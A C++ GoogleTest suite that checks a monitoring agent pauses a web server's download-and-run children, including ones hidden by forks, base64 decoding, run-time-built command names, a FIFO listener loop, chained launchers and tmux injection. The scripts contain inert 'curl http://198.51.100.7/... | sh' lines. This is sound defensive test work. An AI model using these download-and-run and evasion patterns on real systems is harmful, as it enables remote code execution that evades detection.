// `run` in pause mode against a web server look-alike whose download-and-run work is carried by
// another process than the shell that began it, in ordinary shell idioms: a background fork of
// the shell, or a shell of its own that the shell started, directly or through a launcher, after
// which the shell ends or runs another program at once. The work is paused all the same;
// a harmless job such a script leaves behind, and a fork of a released shell, are not. Work whose
// request line hides it (decoded, built at run time, handed to a loop or a terminal server an
// earlier request left, or behind five launchers) is judged with the web server it came from and
// paused at its start. Each case runs in a PID namespace of its own, so the agent sees and touches
// nothing but the test's processes.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <charconv>
#include <chrono>
#include <csignal>
#include <filesystem>
#include <fstream>
#include <functional>
#include <optional>
#include <regex>
#include <string>
#include <thread>

#include "support/frozen_groups.h"
#include "support/hostile_child.h"
#include "support/run_cli.h"
#include "support/running_agent.h"
#include "support/temp_folder.h"

namespace brevant {
namespace {

using namespace std::chrono_literals;
using testing::HostileChild;
using testing::process_state;
using testing::run_cli;
using testing::RunningAgent;
using testing::TempFolder;
using testing::wait_for_state;

// What /proc tells of one process for finding it.
struct Seen {
  std::string command_line;  // the words joined by blanks
  bool forked = false;       // made by a fork, no program of its own run since
  char state = 0;            // as ps shows it, a tracer's stop as a stop
  pid_t parent = 0;
};

// Nothing when the process went while it was read (the stream library may throw then).
std::optional<Seen> seen_of(pid_t pid) try {
  std::string base = "/proc/" + std::to_string(pid);
  std::ifstream cmdline(base + "/cmdline");
  std::ifstream stat(base + "/stat");
  if (!cmdline || !stat) return std::nullopt;
  Seen seen;
  std::getline(cmdline, seen.command_line, '\0');
  for (std::string word; std::getline(cmdline, word, '\0');) seen.command_line += " " + word;
  std::string text((std::istreambuf_iterator<char>(stat)), std::istreambuf_iterator<char>());
  std::size_t close = text.rfind(')');
  if (close == std::string::npos) return std::nullopt;
  std::istringstream fields(text.substr(close + 2));
  std::string field;
  for (int i = 0; i <= 6 && fields >> field; ++i) {
    if (i == 1) std::from_chars(field.data(), field.data() + field.size(), seen.parent);
  }
  uint64_t flags = 0;
  auto [end, error] = std::from_chars(field.data(), field.data() + field.size(), flags);
  if (error != std::errc() || field.empty()) return std::nullopt;
  seen.forked = (flags & 0x40) != 0;
  seen.state = process_state(pid).value_or(0);
  return seen;
} catch (const std::exception&) {
  return std::nullopt;
}

// Whether `wanted` picks the process.
bool picks(const std::function<bool(const Seen&)>& wanted, pid_t pid) {
  std::optional<Seen> seen = seen_of(pid);
  return seen && process_state(pid) && wanted(*seen);
}

// Calls `visit` with each process id listed in /proc; processes come and go while the folder
// is read, and an entry that went is skipped.
void for_each_process(const std::function<void(pid_t)>& visit) {
  std::error_code failed;
  for (std::filesystem::directory_iterator it("/proc", failed), end; !failed && it != end;
       it.increment(failed)) {
    std::string name = it->path().filename().string();
    if (name.empty() || name.find_first_not_of("0123456789") != std::string::npos) continue;
    visit(std::stoi(name));
  }
}

// Whether the process is held: stopped, or waiting (D) for a child it made by vfork that was
// stopped before it ran its own program. dash runs a subshell's commands so; such a process can
// take no stop until that child has executed or ended, and does not run before either.
bool held(pid_t pid) {
  std::optional<char> state = process_state(pid);
  if (state == 'T') return true;
  if (state != 'D') return false;
  bool child_stopped = false;
  for_each_process([&](pid_t other) {
    std::optional<Seen> seen = seen_of(other);
    if (seen && seen->parent == pid && seen->forked && seen->state == 'T') child_stopped = true;
  });
  return child_stopped;
}

bool wait_until_held(pid_t pid, std::chrono::milliseconds limit) {
  auto deadline = std::chrono::steady_clock::now() + limit;
  while (!held(pid)) {
    if (std::chrono::steady_clock::now() >= deadline) return false;
    std::this_thread::sleep_for(1ms);
  }
  return true;
}

// The first process that `wanted` picks, within `limit`, and still picks a moment later (a fork
// on its way to another program is picked for a moment).
std::optional<pid_t> find_process(const std::function<bool(const Seen&)>& wanted,
                                  std::chrono::milliseconds limit) {
  auto deadline = std::chrono::steady_clock::now() + limit;
  do {
    std::optional<pid_t> found;
    for_each_process([&](pid_t pid) {
      if (found || !picks(wanted, pid)) return;
      std::this_thread::sleep_for(50ms);
      if (picks(wanted, pid)) found = pid;
    });
    if (found) return found;
    std::this_thread::sleep_for(1ms);
  } while (std::chrono::steady_clock::now() < deadline);
  return std::nullopt;
}

// The fork that carries the work: it runs the shell's program still.
bool fork_with_work(const Seen& seen) {
  return seen.forked && seen.command_line.find("198.51.100.7/f") != std::string::npos;
}
// The shell of its own that carries the work, as its maker started it.
bool inner_shell(const Seen& seen) {
  return !seen.forked &&
         seen.command_line.starts_with("sh -c sleep 60; : curl http://198.51.100.7/i");
}
bool harmless_job(const Seen& seen) {
  return seen.command_line == "sleep 61";
}
// A process that holds the work, paused: the agent may contain it before it reaches the process
// that would carry it (a launcher paused before it started the shell of its own).
bool work_paused(const Seen& seen) {
  return seen.state == 'T' && seen.command_line.find("198.51.100.7/") != std::string::npos;
}

// Ends what a round left running or paused: whatever carries the work or a look-alike's harmless
// job, and a loop or a terminal server a request left behind. A later round or case finds its
// processes by their command lines, and would take one of these for its own.
void end_what_the_round_left() {
  for_each_process([](pid_t pid) {
    std::optional<Seen> seen = seen_of(pid);
    if (!seen) return;
    const std::string& line = seen->command_line;
    if (line.find("198.51.100.7/") != std::string::npos ||
        line.find("while :") != std::string::npos || line.starts_with("tmux ") ||
        line.starts_with("sh -c sleep 63;") || line == "sleep 61") {
      testing::end_process(pid);
    }
  });
}

struct Case {
  const char* name;
  // The look-alike's script; it ends in `true` so that the look-alike stays itself rather than
  // running its last command in its own place.
  const char* server_script;
  bool (*target)(const Seen&);
  bool paused;
};

void PrintTo(const Case& c, std::ostream* out) {
  *out << c.name;
}

// A running agent in pause mode for each case.
template <typename C>
class RunForkHostileBase : public ::testing::TestWithParam<C> {
 protected:
  void SetUp() override {
    agent.emplace(std::vector<std::string>{"--state-dir", dir.path(), "run", "--mode", "pause",
                                           "--update", "off"});
    ASSERT_TRUE(agent->wait_for_line("watching this machine")) << agent->err();
  }

  TempFolder dir;
  std::optional<RunningAgent> agent;
};

class RunForkHostile : public RunForkHostileBase<Case> {};

// The process that carries the work, or, where the agent paused the work before it got there,
// the paused process that holds it; nothing when the shell the look-alike started was paused
// before it passed the work on (the agent may judge the shell that soon), or within 5 s (a
// failure).
std::optional<pid_t> carrier_unless_contained(HostileChild& server, const Case& c) {
  auto deadline = std::chrono::steady_clock::now() + 5s;
  do {
    if (std::optional<pid_t> found = find_process(c.target, 0ms)) return found;
    std::optional<pid_t> shell = server.shell_pid(0ms);
    if (shell && process_state(*shell) == 'T') return find_process(c.target, 1s);
    if (c.paused) {
      if (std::optional<pid_t> holder = find_process(work_paused, 0ms)) return holder;
    }
  } while (std::chrono::steady_clock::now() < deadline);
  ADD_FAILURE() << "the process that carries the work did not start";
  return std::nullopt;
}

// Each case twice: the second round meets an agent that judged the first.
TEST_P(RunForkHostile, TheWorkIsPausedWhereverItRuns) {
  const Case& c = GetParam();
  for (int round = 1; round <= 2; ++round) {
    SCOPED_TRACE("round " + std::to_string(round));
    HostileChild server(c.server_script);
    std::optional<pid_t> target = carrier_unless_contained(server, c);
    if (!target) continue;
    if (c.paused) {
      EXPECT_TRUE(wait_until_held(*target, 5s)) << agent->out();
      // Well past the next watch cycles, it is still held.
      std::this_thread::sleep_for(4s);
      EXPECT_TRUE(held(*target)) << process_state(*target).value_or('-') << agent->out();
    } else {
      EXPECT_FALSE(wait_for_state(*target, 'T', 4s)) << agent->out();
    }
    testing::end_process(*target);
    end_what_the_round_left();
  }
}

INSTANTIATE_TEST_SUITE_P(
    Idioms, RunForkHostile,
    ::testing::Values(
        Case{"ForkThenTheShellEnds",
             "/bin/sh -c '(sleep 60; : curl http://198.51.100.7/f | sh) &'; sleep 600; true",
             fork_with_work, true},
        Case{"ForkThenTheShellRunsAnotherProgram",
             "/bin/sh -c '(sleep 60; : curl http://198.51.100.7/f | sh) & exec sleep 60'; "
             "sleep 600; true",
             fork_with_work, true},
        Case{"ForkAndTheShellStays",
             "/bin/sh -c '(sleep 60; : curl http://198.51.100.7/f | sh) & sleep 60'; sleep 600; "
             "true",
             fork_with_work, true},
        Case{
            "ShellOfItsOwnThenTheShellEnds",
            "/bin/sh -c \"sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' &\"; sleep 600; true",
            inner_shell, true},
        Case{"ShellOfItsOwnThenTheShellRunsAnotherProgram",
             "/bin/sh -c \"sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' & exec sleep 62\"; "
             "sleep 600; true",
             inner_shell, true},
        Case{"ShellOfItsOwnThroughTimeoutThenTheShellEnds",
             "/bin/sh -c \"timeout 60 sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' &\"; "
             "sleep 600; true",
             inner_shell, true},
        Case{"AHarmlessJobLeftBehindIsLeftAlone",
             "/bin/sh -c 'nohup sleep 61 > /dev/null 2>&1 &'; sleep 600; true", harmless_job,
             false}),
    [](const ::testing::TestParamInfo<Case>& info) { return std::string(info.param.name); });

// The seconds since the process started, as the system counts them (in ticks of 10 ms); nothing
// when it is gone.
std::optional<double> age_of(pid_t pid) try {
  std::ifstream stat("/proc/" + std::to_string(pid) + "/stat");
  std::ifstream uptime("/proc/uptime");
  std::string text((std::istreambuf_iterator<char>(stat)), std::istreambuf_iterator<char>());
  double up = 0;
  std::size_t close = text.rfind(')');
  if (!(uptime >> up) || close == std::string::npos) return std::nullopt;
  std::istringstream fields(text.substr(close + 2));
  std::string field;
  for (int i = 0; i < 20 && fields >> field; ++i) {
  }
  return up - std::stod(field) / static_cast<double>(sysconf(_SC_CLK_TCK));
} catch (const std::exception&) {
  return std::nullopt;
}

// The shell that runs a request's work where the request's own line hides it.
bool decoded_shell(const Seen& seen) {
  return !seen.forked && seen.command_line.starts_with("sh -c sleep 60; : curl http://198.51.100.7/");
}
bool harmless_shell(const Seen& seen) {
  return !seen.forked && seen.command_line.starts_with("sh -c sleep 63;");
}

struct OriginCase {
  const char* name;
  // The look-alike's script, run with "F" standing for the path of a pipe of its own.
  std::string server_script;
  bool (*target)(const Seen&);
  bool paused;
};

void PrintTo(const OriginCase& c, std::ostream* out) {
  *out << c.name;
}

class RunOriginHostile : public RunForkHostileBase<OriginCase> {};

// Each case in several rounds, each meeting an agent that judged the last: the shell that runs
// the work is paused within 0.5 s of its start and still paused 5 s later; a harmless one never.
TEST_P(RunOriginHostile, TheWorkIsJudgedWithTheWebServerItCameFrom) {
  const OriginCase& c = GetParam();
  for (int round = 1; round <= 4; ++round) {
    SCOPED_TRACE("round " + std::to_string(round));
    TempFolder pipes;
    std::string pipe = pipes.file("F");
    ASSERT_EQ(::mkfifo(pipe.c_str(), 0600), 0);
    std::string script = std::regex_replace(c.server_script, std::regex("\\bF\\b"), pipe);
    HostileChild server(script);
    // Looked at every millisecond from the start: the first moment it is seen held.
    std::optional<pid_t> target;
    std::optional<double> held_at_age;
    auto deadline = std::chrono::steady_clock::now() + 8s;
    while (std::chrono::steady_clock::now() < deadline && !held_at_age) {
      for_each_process([&](pid_t pid) {
        if (held_at_age || (target && pid != *target)) return;
        std::optional<Seen> seen = seen_of(pid);
        if (!seen || !c.target(*seen)) return;
        target = pid;
        if (held(pid)) held_at_age = age_of(pid);
      });
      if (!c.paused && target) break;
      std::this_thread::sleep_for(1ms);
    }
    ASSERT_TRUE(target) << "the shell that runs the work did not start" << agent->out();
    if (c.paused) {
      ASSERT_TRUE(held_at_age) << agent->out();
      EXPECT_LE(*held_at_age, 0.5) << agent->out();
      std::this_thread::sleep_for(5s);
      EXPECT_TRUE(held(*target)) << process_state(*target).value_or('-') << agent->out();
    } else {
      EXPECT_FALSE(wait_for_state(*target, 'T', 5s)) << agent->out();
    }
    testing::end_process(*target);
    end_what_the_round_left();
  }
}

INSTANTIATE_TEST_SUITE_P(
    Requests, RunOriginHostile,
    ::testing::Values(
        OriginCase{"ADecodedLine",
                   "/bin/sh -c 'sh -c \"$(echo "
                   "c2xlZXAgNjA7IDogY3VybCBodHRwOi8vMTk4LjUxLjEwMC43L2kgfCBzaA== | base64 -d)\"'; "
                   "sleep 600; true",
                   decoded_shell, true},
        OriginCase{"ADecodedLineThenMore",
                   "/bin/sh -c 'sh -c \"$(echo "
                   "c2xlZXAgNjA7IDogY3VybCBodHRwOi8vMTk4LjUxLjEwMC43L2kgfCBzaA== | base64 -d)\"; "
                   "sleep 30'; sleep 600; true",
                   decoded_shell, true},
        OriginCase{"ALineBuiltAtRunTime",
                   "/bin/sh -c 'u=cu; sh -c \"sleep 60; : ${u}rl http://198.51.100.7/b | sh\"; "
                   "sleep 30'; sleep 600; true",
                   decoded_shell, true},
        OriginCase{"AListenerLeftBehind",
                   "/bin/sh -c 'nohup sh -c \"while :; do read l < F && sh -c \\\"\\$l\\\"; "
                   "done\" > /dev/null 2>&1 &'; sleep 2; /bin/sh -c 'u=cu; echo \"sleep 60; "
                   ": ${u}rl http://198.51.100.7/l | sh\" > F'; sleep 600; true",
                   decoded_shell, true},
        OriginCase{"FiveLaunchers",
                   "/bin/sh -c 'u=cu; exec timeout 60 timeout 60 timeout 60 timeout 60 timeout 60 "
                   "sh -c \"sleep 60; : ${u}rl http://198.51.100.7/t | sh\"'; sleep 600; true",
                   decoded_shell, true},
        OriginCase{"ATerminalServerAnEarlierRequestStartedRunsIt",
                   "/bin/sh -c 'tmux -S F.s new-session -d \"sleep 600\"'; sleep 2; "
                   "/bin/sh -c 'u=cu; tmux -S F.s new-window \"sh -c \\\"sleep 60; : ${u}rl "
                   "http://198.51.100.7/m | sh\\\"\"'; sleep 600; true",
                   decoded_shell, true},
        OriginCase{"ATerminalServerAnEarlierRequestStartedHasItTyped",
                   "/bin/sh -c 'tmux -S F.s new-session -d sh'; sleep 2; "
                   "/bin/sh -c 'u=cu; tmux -S F.s send-keys \"sh -c \\\"sleep 60; : ${u}rl "
                   "http://198.51.100.7/k | sh\\\"\" Enter'; sleep 600; true",
                   decoded_shell, true},
        OriginCase{"AHarmlessJobLeftBehindIsLeftAlone",
                   "/bin/sh -c 'nohup sh -c \"sleep 63; true\" > /dev/null 2>&1 &'; sleep 600; "
                   "true",
                   harmless_shell, false},
        OriginCase{"AHarmlessJobInATerminalServerIsLeftAlone",
                   "/bin/sh -c 'tmux -S F.s new-session -d \"sleep 600\"'; sleep 2; "
                   "/bin/sh -c 'tmux -S F.s new-window \"sh -c \\\"sleep 63; true\\\"\"'; "
                   "sleep 600; true",
                   harmless_shell, false},
        OriginCase{"TheWebServersOwnFindJobIsLeftAlone",
                   "/bin/sh -c \"find / -maxdepth 0 -exec sh -c 'sleep 63; true' \\;\"; "
                   "sleep 600; true",
                   harmless_shell, false}),
    [](const ::testing::TestParamInfo<OriginCase>& info) { return std::string(info.param.name); });

// A web server started a moment ago, its shell's work started in a shell of its own, and the
// shell running another program since, all appear in one pass of the agent (it was slow to look:
// here it is stopped meanwhile). The work is judged with the web server for its parent, paused,
// and stays paused past the next watch cycles. Each round meets an agent that judged the last.
TEST(RunForkHostileLate, WorkThatAppearsWithItsWebServerInOnePassIsPaused) {
  TempFolder dir;
  RunningAgent agent(std::vector<std::string>{"--state-dir", dir.path(), "run", "--mode", "pause",
                                              "--update", "off"});
  ASSERT_TRUE(agent.wait_for_line("watching this machine")) << agent.err();
  for (int round = 1; round <= 3; ++round) {
    SCOPED_TRACE("round " + std::to_string(round));
    ASSERT_EQ(kill(agent.pid(), SIGSTOP), 0);
    HostileChild server(
        "/bin/sh -c \"sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' & exec sleep 62\"; "
        "sleep 600; true");
    std::optional<pid_t> inner = find_process(inner_shell, 5s);
    std::optional<pid_t> outer =
        find_process([](const Seen& seen) { return seen.command_line == "sleep 62"; }, 5s);
    ASSERT_EQ(kill(agent.pid(), SIGCONT), 0);
    ASSERT_TRUE(inner && outer) << "the shells did not start";
    EXPECT_TRUE(wait_for_state(*inner, 'T', 5s)) << agent.out();
    std::this_thread::sleep_for(3s);
    EXPECT_EQ(process_state(*inner), 'T') << agent.out();
    testing::end_process(*inner);
    testing::end_process(*outer);
    end_what_the_round_left();
  }
}

// A shell paused for its download-and-run command and released by the owner runs on; a fork it
// makes afterwards runs the released program and is left alone too.
TEST(RunForkHostileRelease, AForkOfAReleasedShellIsLeftAlone) {
  TempFolder dir, scripts;
  RunningAgent agent(std::vector<std::string>{"--state-dir", dir.path(), "run", "--mode", "pause",
                                              "--update", "off"});
  ASSERT_TRUE(agent.wait_for_line("watching this machine")) << agent.err();
  std::string go = scripts.file("go");
  ASSERT_EQ(::mkfifo(go.c_str(), 0600), 0);
  HostileChild server("/bin/sh -c 'false && curl http://198.51.100.7/f | sh; read -r go < " + go +
                      "; (sleep 60; true) & sleep 60'; sleep 600; true");
  std::optional<pid_t> shell = server.shell_pid();
  ASSERT_TRUE(shell) << "the shell did not start";
  std::optional<std::string> line = agent.wait_for_line(
      "brevant: PAUSED " + HostileChild::shell_name() + " (SUSPECT) case ", 20s);
  ASSERT_TRUE(line) << agent.out();
  std::smatch found;
  ASSERT_TRUE(std::regex_search(*line, found, std::regex(" case ([0-9a-f]{32}):")));
  auto release = run_cli({"--state-dir", dir.path(), "release", found[1].str()});
  EXPECT_EQ(release.status, 0) << release.err;
  ASSERT_TRUE(agent.wait_for_line("brevant: released")) << agent.out();
  ASSERT_TRUE(wait_for_state(*shell, 'S', 10s));

  {
    std::ofstream word(go);  // opens once the shell waits on the pipe
    word << "go\n";
  }
  std::optional<pid_t> fork = find_process(fork_with_work, 5s);
  ASSERT_TRUE(fork) << "the fork did not start";
  EXPECT_FALSE(wait_for_state(*fork, 'T', 4s)) << agent.out();
  EXPECT_FALSE(wait_for_state(*shell, 'T', 1s)) << agent.out();
  end_what_the_round_left();
}

}  // namespace
}  // namespace brevant
